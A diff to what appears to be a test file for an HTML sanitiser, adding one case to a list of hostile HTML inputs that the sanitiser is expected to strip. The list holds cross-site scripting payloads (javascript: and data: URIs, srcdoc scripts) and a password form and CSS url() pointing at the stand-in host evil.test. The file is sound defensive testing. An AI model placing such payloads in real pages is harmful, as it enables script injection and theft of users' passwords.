@@ -34,6 +34,7 @@ describe('HTML from outside', () => {
     '<iframe src="javascript:alert(1)"></iframe>',
     '<iframe src="https://player.vimeo.com/1" srcdoc="<script>alert(1)</script>"></iframe>',
     '<form action="https://evil.test/alert"><input name="password"></form>',
+    '<button form="alert" popovertarget="alert">a</button><label for="alert">b</label>',
     '<style>body { background: url("https://evil.test/alert") }</style>',
     '<object data="data:text/html,<script>alert(1)</script>"></object>',
   ])('loses what could act on its own: %s', (html) => {
